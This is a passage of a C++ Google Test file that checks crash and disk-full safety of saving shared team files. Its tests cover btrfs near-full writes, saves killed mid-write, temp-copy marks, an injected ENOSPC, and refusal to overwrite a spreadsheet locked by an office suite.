        m_mounted = std::system(make.c_str()) == 0;
        if (!m_mounted) m_error = "a btrfs image cannot be mounted here";
    }
    ~btrfs_disk()
    {
        if (m_mounted) ::umount2(m_folder.c_str(), MNT_DETACH);
    }
    bool mounted() const { return m_mounted; }
    const std::string& error() const { return m_error; }

private:
    fs::path m_folder;
    bool m_mounted = false;
    std::string m_error;
};

// Fills the disk of Folder with Filler until about Free bytes are left (as the disk counts them).
void leave_free(const fs::path& folder, const fs::path& filler, std::uintmax_t free)
{
    fs::remove(filler);
    ::sync();
    const int fd = ::open(filler.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    const std::string block(1 << 20, 'f');
    for (int pass = 0; pass < 4; ++pass) {
        std::error_code ec;
        const fs::space_info space = fs::space(folder, ec);
        if (ec || space.available <= free + 64 * 1024) break;
        for (std::uintmax_t left = space.available - free; left > 0;) {
            const std::size_t n = static_cast<std::size_t>(std::min<std::uintmax_t>(left, block.size()));
            const ssize_t put = ::write(fd, block.data(), n);
            if (put <= 0) break;
            left -= static_cast<std::uintmax_t>(put);
        }
        ::fsync(fd);
        ::sync();
    }
    ::close(fd);
}

}  // namespace

// On a disk that copies on write (btrfs, where overwriting a byte takes new room), a member's save
// of the file itself at any fill of the disk leaves the new file, or is refused with the earlier
// file exactly as it was and nothing beside it: never a file neither earlier nor new. New bytes
// shorter and longer than the earlier ones, by lengths that are not whole blocks.
TEST(SharedFile, AFullCopyOnWriteDiskNeverDestroysTheFile)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the disk and run the members as other users";
    scratch_dir dir;
    ::chmod(dir.path.c_str(), 0755);
    const fs::path folder = dir.path / "btrfs";
    const btrfs_disk disk(dir.path / "disco.img", folder, 256);
    if (!disk.mounted()) GTEST_SKIP() << disk.error();
    const fs::path share = folder / "equipe", filler = folder / "enchimento";
    fs::create_directory(share);
    ASSERT_EQ(::chown(share.c_str(), 0, team), 0);
    ::chmod(share.c_str(), 02775);
    const fs::path file = share / "remessa.rem";
    int saved = 0, refused = 0;
    const struct {
        std::size_t earlier, fresh;
    } sizes[] = {{3u << 20, (3u << 20) - 4097}, {8u << 20, (8u << 20) + 12345}, {8388608, 8388508}};
    for (const auto& size : sizes) {
        const std::string earlier(size.earlier, 'a'), fresh(size.fresh, 'n');
        for (const double free_mib : {1.0, 3.5, 12.0, 16.0}) {
            SCOPED_TRACE(std::to_string(size.earlier) + " to " + std::to_string(size.fresh) + " bytes with " +
                         std::to_string(free_mib) + " MiB free");
            fs::remove(filler);
            put_on_disk(file, earlier, own.user, team, 0664);
            ::sync();
            leave_free(folder, filler, static_cast<std::uintmax_t>(free_mib * (1 << 20)));
            const int got = run_as(mem, [&] {
                try {
                    replace_file(file, fresh);
                    return 0;
                } catch (const std::exception& e) {
                    std::fprintf(stderr, "%s\n", e.what());
                    return 1;
                }
            });
            const std::string now = bytes_on_disk(file);
            if (got == 0) {
                ++saved;
                EXPECT_TRUE(now == fresh);
            } else {
                ++refused;
                EXPECT_TRUE(now == earlier) << "refused and the file changed";
            }
            EXPECT_FALSE(marked(file));
            EXPECT_EQ(names_in(share), std::vector<std::string>{"remessa.rem"});
        }
    }
    std::printf("on btrfs: %d saved, %d refused with the file whole\n", saved, refused);
    EXPECT_GT(saved, 0);
    EXPECT_GT(refused, 0);
}

// A member's settings save killed at any moment, then at once the owner's read and the member's
// next save: the owner reads the whole settings or is told of the copy, never a cut file read as
// whole; the member's next save keeps every key.
TEST(SharedFile, AKillDuringASettingsSaveNeverLosesAKey)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    std::string whole = "[Servidor]\r\nHost=erp.example\r\nSenha=segredo\r\n[Lista]\r\n";
    for (int i = 0; i < 30000; ++i) whole += "item" + std::to_string(i) + "=" + std::string(20, 'v') + "\r\n";
    team_share share(whole);
    const auto save = [&] {
        // Behind the test, whose every wake-up takes the processor at once, on one core too.
        const sched_param idle{};
        ::sched_setscheduler(0, SCHED_IDLE, &idle);
        TIniFile(share.file).WriteString("Servidor", "Host", "outro.example");
        return 0;
    };
    std::string saved = whole;
    saved.replace(saved.find("erp.example"), 11, "outro.example");
    // Kills spread over the time a whole save takes, from its start.
    const auto started = steady_clock::now();
    EXPECT_EQ(run_as(mem, save), 0);
    const auto span = std::chrono::duration_cast<std::chrono::microseconds>(steady_clock::now() - started);
    std::mt19937 random(2026);
    int refused = 0, cut = 0;
    for (int kill = 0; kill < 14; ++kill) {
        SCOPED_TRACE(kill);
        put_on_disk(share.file, whole, own.user, team, 0664);
        auto saver = std::make_unique<as>(mem, save);
        if (kill % 2 == 0) {
            std::this_thread::sleep_for(std::chrono::microseconds(random() % (span.count() + 1)));
        } else {
            // Once the write into the file has begun, a moment later.
            const int fd = ::open(share.file.c_str(), O_RDONLY | O_CLOEXEC);
            char head[64] = {};
            for (const auto until = steady_clock::now() + span * 4;
                 steady_clock::now() < until && ::pread(fd, head, sizeof head, 0) == sizeof head &&
                 std::string_view(head, sizeof head) == std::string_view(whole).substr(0, sizeof head);)
                std::this_thread::sleep_for(std::chrono::microseconds(20));
            ::close(fd);
            std::this_thread::sleep_for(std::chrono::microseconds(random() % 300));
        }
        ::kill(saver->pid(), SIGKILL);
        saver->wait();
        const std::string now = bytes_on_disk(share.file);
        if (now != whole && now != saved) ++cut;
        const int read = run_as(own, [&] {
            try {
                const TIniFile ini(share.file);
                const std::string host = ini.ReadString("Servidor", "Host", "");
                const bool keys = ini.ReadString("Servidor", "Senha", "") == "segredo" &&
                                  ini.ReadString("Lista", "item29999", "") == std::string(20, 'v');
                return keys && (host == "erp.example" || host == "outro.example") ? 0 : 1;
            } catch (const interrupted_save&) {
                return 2;
            }
        });
        EXPECT_NE(read, 1) << "a cut file read as whole";
        refused += read == 2;
        EXPECT_EQ(run_as(mem,
                         [&] {
                             TIniFile ini(share.file);
                             ini.WriteString("Servidor", "Porta", "5432");
                             return ini.ReadString("Servidor", "Senha", "") == "segredo" &&
                                            ini.ReadString("Lista", "item29999", "") == std::string(20, 'v')
                                        ? 0
                                        : 1;
                         }),
                  0);
        EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
    }
    std::printf("14 kills in a save of %lld us: %d left the file cut, %d reads by the owner refused naming the copy\n",
                static_cast<long long>(span.count()), cut, refused);
}

// A member saving the owner's file over and over, watched from outside all the while: whenever
// the copy of a save has its name beside the file, the file carries the mark that names it, so a
// save killed at any moment leaves no copy that a later save takes for an older one.
TEST(SharedFile, ACopyBesideTheFileIsNeverWithoutTheFilesMark)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share(std::string(200 * 1024, 'a'));
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    // The saver first: a process forked while another thread starts may find the allocator's
    // lock held for good.
    as saver(mem, [&] {
        for (int i = 0; i < 300; ++i)
            replace_file(share.file, std::string(200 * 1024 + i % 2 * 5000, i % 2 ? 'b' : 'c'));
        return 0;
    });
    std::atomic<bool> saving{true};
    int seen = 0, unmarked = 0;
    std::thread watcher([&] {
        const int fd = ::open(share.file.c_str(), O_RDONLY | O_CLOEXEC);
        char value[8192];
        while (saving) {
            struct stat before{}, after{};
            if (::lstat(copy.c_str(), &before) != 0) continue;
            ++seen;
            const bool mark = ::fgetxattr(fd, mark_name, value, sizeof value) >= 0;
            // Gone meanwhile (the save ended: its copy goes before its mark) is no fault.
            if (!mark && ::lstat(copy.c_str(), &after) == 0 && after.st_ino == before.st_ino) ++unmarked;
        }
        ::close(fd);
    });
    EXPECT_EQ(saver.wait(), 0);
    saving = false;
    watcher.join();
    EXPECT_GT(seen, 0) << "the copy was never seen";
    EXPECT_EQ(unmarked, 0) << "of " << seen << " looks at the copy";
    EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
}

// A save that died, finished by the owner's read where the disk refuses the room it needs before
// any byte goes into the file: that read is refused naming the copy, and the file stays marked as
// the save left it, so that the next read, once there is room, finishes it, every key there.
TEST(SharedFile, AFinishRefusedForWantOfRoomLeavesTheFileMarked)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    ASSERT_TRUE(settings_save_cut(share, mem, earlier, saved));
    const std::string cut = bytes_on_disk(share.file);
    const fs::path f = share.file;
    const int refused = run_as(own, [&] {
        if (!test_support::refuse_call(SYS_fallocate, ENOSPC)) return 3;
        try {
            TIniFile(f).ReadString("Servidor", "Host", "");
            return 0;
        } catch (const interrupted_save& e) {
            // The finish itself refused, not a copy taken for another save's.
            const std::string what = e.what();
            if (what.find(copy.string()) != std::string::npos && what.find(std::strerror(ENOSPC)) != std::string::npos)
                return 1;
            std::fprintf(stderr, "%s\n", e.what());
            return 2;
        } catch (const std::exception& e) {
            std::fprintf(stderr, "%s\n", e.what());
            return 2;
        }
    });
    if (refused == 3) GTEST_SKIP() << "this kernel takes no system call filter";
    EXPECT_EQ(refused, 1);
    EXPECT_TRUE(bytes_on_disk(share.file) == cut);
    EXPECT_TRUE(marked(share.file));
    EXPECT_EQ(run_as(both, [&] { return read_file_bytes(f) == saved ? 0 : 1; }), 0);
    EXPECT_FALSE(marked(share.file));
    EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
}

// A list exported over a spreadsheet that an office suite has open, saved there or not (the
// suite then holds no lock, only its lock file beside the document): the export is refused naming
// who has it open and the lock file, nothing written, whoever saves; reads go on. Once the suite
// closes it (or a person removes the lock file a crash left), the export goes.
TEST(SharedFile, ADocumentOpenInAnOfficeSuiteIsNotSavedOver)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    const fs::path sheet = share.folder / "lista.csv", lock = share.folder / ".~lock.lista.csv#";
    put_on_disk(sheet, "antes", own.user, team, 0664);
    put_on_disk(lock, ",Maria Souza,estacao7,17.12.2026 15:49,file:///home/maria/.config/libreoffice/4;", own.user,
                team, 0664);
    for (const person& who : {own, mem}) {
        EXPECT_EQ(run_as(who,
                         [&] {
                             try {
                                 replace_file(sheet, "exportado");
                                 return 1;
                             } catch (const file_in_use& e) {
                                 const std::string what = e.what();
                                 return what.find("Maria Souza") != std::string::npos &&
                                                what.find("\"" + lock.string() + "\"") != std::string::npos
                                            ? 0
                                            : 2;
                             }
                         }),
                  0);
        EXPECT_EQ(run_as(who, [&] { return read_file_bytes(sheet) == "antes" ? 0 : 1; }), 0);
    }
    EXPECT_EQ(bytes_on_disk(sheet), "antes");
    fs::remove(lock);
    EXPECT_EQ(run_as(mem, [&] { return outcome([&] { replace_file(sheet, "exportado"); }); }), 0);
    EXPECT_EQ(bytes_on_disk(sheet), "exportado");
}
